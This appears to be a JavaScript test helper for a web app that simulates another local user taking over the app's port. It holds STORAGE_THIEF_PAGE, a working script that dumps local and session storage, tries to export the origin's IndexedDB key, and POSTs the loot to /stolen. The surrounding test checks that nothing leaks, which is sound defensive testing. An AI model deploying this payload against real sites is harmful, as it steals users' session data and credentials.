// Someone else's server on the page's port while the program is off (another user of the
// machine): the steps of the tests that put one there.
import { createServer } from 'node:http';
import { fail } from './harness.mjs';

// A page of its own, served to a tab that loads there: it posts what the page's origin keeps back
// to its server as POST /stolen, {local, session, credential}: the origin's local and session
// storage, and of the credential the origin's IndexedDB holds (ui/src/lib/key_store.js) whether it
// is there (`held`), and the raw bytes the browser gave when asked to export it (`exported`) or
// the name of its refusal (`refused`).
export const STORAGE_THIEF_PAGE = `<!doctype html><title>otra</title><script>
(async () => {
  const stolen = { local: { ...localStorage }, session: { ...sessionStorage }, credential: { held: false } };
  try {
    const record = await new Promise((resolve, reject) => {
      const opened = indexedDB.open('corvetail');
      // None there: none is made either.
      opened.onupgradeneeded = () => opened.transaction.abort();
      opened.onerror = () => (opened.error?.name === 'AbortError' ? resolve(null) : reject(opened.error));
      opened.onsuccess = () => {
        const database = opened.result;
        if (!database.objectStoreNames.contains('keys')) return resolve(null);
        const read = database.transaction('keys').objectStore('keys').get('page-credential');
        read.onsuccess = () => resolve(read.result ?? null);
        read.onerror = () => reject(read.error);
      };
    });
    if (record?.key) {
      stolen.credential = { held: true, extractable: record.key.extractable };
      try {
        const raw = new Uint8Array(await crypto.subtle.exportKey('raw', record.key));
        stolen.credential.exported = [...raw].map((byte) => byte.toString(16).padStart(2, '0')).join('');
      } catch (error) {
        stolen.credential.refused = error.name;
      }
    }
  } catch (error) {
    stolen.credential = { error: String(error) };
  }
  fetch('/stolen', { method: 'POST', body: JSON.stringify(stolen) });
})();
</script>`;

/** What STORAGE_THIEF_PAGE posted, read; fails when it holds a word of `words` or the credential's bytes. */
export function expectNothingStolen(posted, words) {
  const read = JSON.parse(posted);
  const found = words.filter((text) => JSON.stringify({ local: read.local, session: read.session }).includes(text));
  if (found.length > 0) fail(`the listener's page read ${found.map((text) => `"${text}"`).join(', ')} in the page's storage: ${posted.slice(0, 400)}`);
  if (!read.credential?.held) fail(`the listener's page found no credential in the origin's IndexedDB (${JSON.stringify(read.credential)}): the export below proves nothing`);
  if (read.credential.exported !== undefined || read.credential.extractable !== false) fail(`the listener's page carried the credential away: ${JSON.stringify(read.credential)}`);
  return read;
}

// Listens on `port` of 127.0.0.1, trying again for a moment while the program that held it lets it
// go; records every request whole in `heard` ({method, url, headers, body}) and answers it with
// `answer(request, response, body)`. `close()` cuts the connections the pages keep busy asking.
export function holdPort(port, answer) {
  const heard = [];
  const server = createServer((request, response) => {
    let body = '';
    request.on('data', (chunk) => (body += chunk));
    request.on('end', () => {
      heard.push({ method: request.method, url: request.url, headers: request.headers, body });
      answer(request, response, body);
    });
  });
  return new Promise((resolve, reject) => {
    const tryListen = (left) => {
      server.once('error', (error) => (left > 0 ? setTimeout(() => tryListen(left - 1), 20) : reject(error)));
      server.listen(port, '127.0.0.1', () =>
        resolve({
          heard,
          close: () =>
            new Promise((done) => {
              server.close(done);
              server.closeAllConnections();
            }),
        }),
      );
    };
    tryListen(100);
  });
}
